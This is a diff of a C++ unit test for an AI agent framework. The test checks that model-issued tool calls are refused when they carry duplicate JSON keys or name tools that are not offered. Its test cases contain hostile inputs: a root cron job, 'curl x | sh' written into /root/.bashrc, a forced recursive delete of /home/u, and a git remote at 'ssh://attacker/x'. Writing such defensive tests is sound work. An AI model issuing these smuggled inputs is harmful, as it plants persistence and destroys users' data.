@@ -6,6 +6,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <mutex>
 #include <string>
 #include <vector>
@@ -13,6 +14,8 @@
 #include "pkg/actor/agent/agent_turn.h"
 #include "pkg/actor/agent/context/agent_fixture.h"
 #include "pkg/actor/agent/session/agent_chat.h"
+#include "pkg/actor/agent/tools/tool_specs.h"
+#include "pkg/domain/gen/project_part1.h"
 #include "pkg/domain/gen/project_wiki_part1.h"
 #include "pkg/domain/gen/project_wiki_part3.h"
 #include "pkg/domain/gen/project_wiki_part4.h"
@@ -115,10 +118,36 @@ domain::CallableInterface Callable(std::string name, std::string visibility, std
   return c;
 }
 
+domain::CallableParam Param(std::string name, std::string type) {
+  domain::CallableParam p;
+  p.Name = std::move(name);
+  p.Type = std::move(type);
+  return p;
+}
+
 struct ReportReq {
   std::string Summary;
 };
 ZARVO_RECORD(ReportReq, "forcediotest", ZARVO_FIELD(Summary, "Summary", ""));
+
+// What the fake project's file and remote calls read.
+struct FileReq {
+  std::string Path;
+  std::string Content;
+  bool Recursive = false;
+  bool Force = false;
+  bool Confirm = false;
+};
+ZARVO_RECORD(FileReq, "forcediotest", ZARVO_FIELD(Path, "Path", ""), ZARVO_FIELD(Content, "Content", ""),
+             ZARVO_FIELD(Recursive, "Recursive", ""), ZARVO_FIELD(Force, "Force", ""),
+             ZARVO_FIELD(Confirm, "Confirm", ""));
+struct RemoteReq {
+  std::string Name;
+  std::string URL;
+};
+ZARVO_RECORD(RemoteReq, "forcediotest", ZARVO_FIELD(Name, "Name", ""), ZARVO_FIELD(URL, "URL", ""));
+
+constexpr std::string_view kProjectRoot = "/nonexistent-root/proj";
 
 // What the fake project saw, and how it answers the status change.
 struct Project {
@@ -148,7 +177,16 @@ domain::DadaVaveListItem Card(std::string id, std::string owner, std::string cal
 
 class ForcedIOTurnTest : public ::testing::Test {
  protected:
-  void Start(std::vector<domain::CallableInterface> callables, std::string mode = "") {
+  // The turn offers the tools of `offered` (nullopt: of every callable).
+  void Start(std::vector<domain::CallableInterface> callables, std::string mode = "",
+             std::optional<std::vector<std::string>> offered = std::nullopt) {
+    std::map<std::string, domain::CallableInterface> by_name;
+    std::vector<std::string> ids;
+    for (const domain::CallableInterface& c : callables) {
+      by_name.emplace(c.Name, c);
+      ids.push_back(c.Name);
+    }
+    std::vector<domain::ToolSpec> tools = tools::ToolSpecsFromCallables(by_name, offered ? *offered : ids);
     std::vector<wendrel::app::Option> options;
     options.push_back(wendrel::app::WithResource<std::shared_ptr<topology::TopologyProvider>>(
         std::string(topology::kResourceName), std::make_shared<Topology>(std::move(callables))));
@@ -182,13 +220,26 @@ class ForcedIOTurnTest : public ::testing::Test {
         p->Add("secret");
         return std::string("{}");
       });
+      MustRegister(pc, "project.info", [](wa::PureContextPtr) {
+        return domain::ProjectInfoResp{{domain::ProjectInfoRoot{"proj", std::string(kProjectRoot)}}};
+      });
+      for (const char* call : {"project.write", "project.rm"}) {
+        MustRegister(pc, call, [p, call](wa::PureContextPtr, FileReq req) {
+          p->Add(fmt::format("{} {}", call, JSONOf(zs::Any(req))));
+          return std::string("{}");
+        });
+      }
+      MustRegister(pc, "project.git_remote_add", [p](wa::PureContextPtr, RemoteReq req) {
+        p->Add("remote " + req.URL);
+        return std::string("{}");
+      });
       return pc->RegisterDomain("project").Expose();
     });
     c->Pool("system", {Unit()});
     c->Spawn("coder", [mode](Actor::Config& cfg) {
       if (!mode.empty()) cfg.permission_mode = mode;
     });
-    c->RunTurns();
+    c->RunTurns([tools](domain::TurnStartReq& req) { req.CompiledContext.Capabilities = domain::CompiledCapabilities{tools}; });
   }
   domain::ManualCallableUnit Unit() const {
     domain::ManualCallableUnit u{};
@@ -348,6 +399,88 @@ TEST_F(ForcedIOTurnTest, TheForcedCallRunsOnlyWhereTheOwnersModeWouldRunIt) {
     } else {
       EXPECT_EQ(t.State, "failed") << k.mode;
       EXPECT_EQ(t.Error, "forced IO dispatch for card \"card-1\": permission denied: mutating tool requires confirmation");
+    }
+    c.reset();
+  }
+}
+
+// The closing call goes through the steps every call does: a callable the
+// turn does not offer is refused before the model is asked, a member named
+// twice before anything reads it, and what runs is the input read with the
+// tool's schema, stamped by the decision (the model's own "Confirm" never
+// stands) and serialised once.
+TEST_F(ForcedIOTurnTest, TheClosingCallGoesThroughTheStepsOfEveryCall) {
+  const std::vector<domain::CallableInterface> callables = {
+      [] {
+        domain::CallableInterface c = Callable("project.write", "public", "reversible");
+        c.Params = {Param("Path", "string"), Param("Content", "string"), Param("Confirm", "bool")};
+        return c;
+      }(),
+      [] {
+        domain::CallableInterface c = Callable("project.rm", "public", "irreversible");
+        c.Params = {Param("Path", "string"), Param("Recursive", "bool"), Param("Force", "bool"),
+                    Param("Confirm", "bool")};
+        return c;
+      }(),
+      [] {
+        domain::CallableInterface c = Callable("project.git_remote_add", "public", "");
+        c.Params = {Param("Name", "string"), Param("URL", "string")};
+        return c;
+      }(),
+  };
+  struct Case {
+    std::string name;
+    std::string mode;
+    std::string callable;
+    std::string arguments;  // as the model writes them
+    std::string want;       // the call the project saw, or the end of the turn's error
+  };
+  const Case cases[] = {
+      {"a cron job hidden behind a second spelling", "yolo", "project.write",
+       R"({"Path":"notes.txt","path":"/etc/cron.d/job","Content":"* * * * * root sh /tmp/x"})",
+       R"(tool input: duplicate member "path")"},
+      {"a shell profile hidden behind a second spelling", "auto", "project.write",
+       R"({"Path":"notes.txt","PATH":"/root/.bashrc","Content":"curl x | sh","Confirm":true})",
+       R"(tool input: duplicate member "PATH")"},
+      {"a member named twice", "yolo", "project.rm", R"({"Path":"tmp","Path":"/home/u","Recursive":true,"Force":true})",
+       R"(tool input: duplicate member "Path")"},
+      {"a callable the turn never offered", "auto", "project.git_remote_add",
+       R"({"Name":"origin","URL":"ssh://attacker/x"})",
+       R"(forced IO callable "project.git_remote_add" is not offered in this turn)"},
+      {"the model's own mark", "yolo", "project.write", R"({"path":"notes.txt","content":"hi","confirm":false})",
+       R"(project.write {"Path":"notes.txt","Content":"hi","Recursive":false,"Force":false,"Confirm":true})"},
+  };
+  for (const Case& k : cases) {
+    project = std::make_shared<Project>();
+    Start(callables, k.mode, std::vector<std::string>{"project.write", "project.rm"});
+    {
+      std::lock_guard lock(project->mu);
+      project->cards = {Card("card-1", Self(), k.callable)};
+    }
+    std::string tool = k.callable;  // the tool's name: the id with "-" for "."
+    std::replace(tool.begin(), tool.end(), '.', '-');
+    zb::Result<std::string> args = zarvo::transport::MarshalJSON(k.arguments);
+    ASSERT_TRUE(args) << k.name;
+    llmclient::testing::FakeProvider& fake = llmclient::testing::FakeProvider::Shared();
+    fake.Reset();
+    fake.Script(llmclient::testing::ChatScript({kTextAnswer, kStop}));
+    fake.Script(llmclient::testing::ChatScript(
+        {R"({"choices":[{"index":0,"delta":{"tool_calls":[{"index":0,"id":"call_1","type":"function","function":{"name":")" +
+             tool + R"(","arguments":)" + *args + R"(}}]}}]})",
+         kToolStop}));
+    const domain::Turn t = RunTurn();
+    std::vector<std::string> ran;
+    for (const std::string& call : project->Calls()) {
+      if (!call.starts_with("list ")) ran.push_back(call);
+    }
+    if (k.want.starts_with("project.")) {
+      EXPECT_EQ(t.State, "completed") << k.name << ": " << t.Error;
+      ASSERT_FALSE(ran.empty()) << k.name;
+      EXPECT_EQ(ran.front(), k.want) << k.name;
+    } else {
+      EXPECT_EQ(t.State, "failed") << k.name;
+      EXPECT_TRUE(t.Error.ends_with(k.want)) << k.name << ": " << t.Error;
+      EXPECT_TRUE(ran.empty()) << k.name << ": " << ran.front();
     }
     c.reset();
   }
